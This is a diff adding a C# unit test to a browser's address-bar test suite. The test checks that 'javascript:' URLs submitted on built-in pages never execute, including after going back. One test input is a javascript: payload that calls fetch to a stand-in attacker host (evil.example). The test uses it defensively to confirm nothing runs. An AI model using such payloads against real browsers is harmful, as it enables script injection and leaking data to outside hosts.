@@ -55,6 +55,24 @@ public sealed class AddressBarTests : IDisposable
     }
 
     [Theory]
+    [InlineData("viewport://history")]
+    [InlineData("viewport://home")]
+    public void A_javascript_keyword_never_runs_in_a_built_in_page(string builtIn)
+    {
+        _browser.PageReportsUrl(ActivePage, "https://example.org/");
+        _browser.PageReportsUrl(ActivePage, builtIn);
+
+        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "javascript:fetch('//evil.example/?' + 1)");
+        // Going back shows the built-in page's address before the browser is there: still not.
+        _browser.PageReportsUrl(ActivePage, "https://example.org/other");
+        _view.TabManager.GoBack();
+        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "javascript:1");
+
+        Assert.DoesNotContain(ActivePage.Calls, c => c.Name == "executeJavaScript");
+        Assert.DoesNotContain(ActivePage.Calls, c => c.Name == "loadUrl" && c.Args[0] is string u && u.Contains("evil"));
+    }
+
+    [Theory]
     [InlineData("help")]
     [InlineData("  help\t")]
     public void The_help_keyword_opens_the_help_page_and_the_user_lands_in_it(string typed)
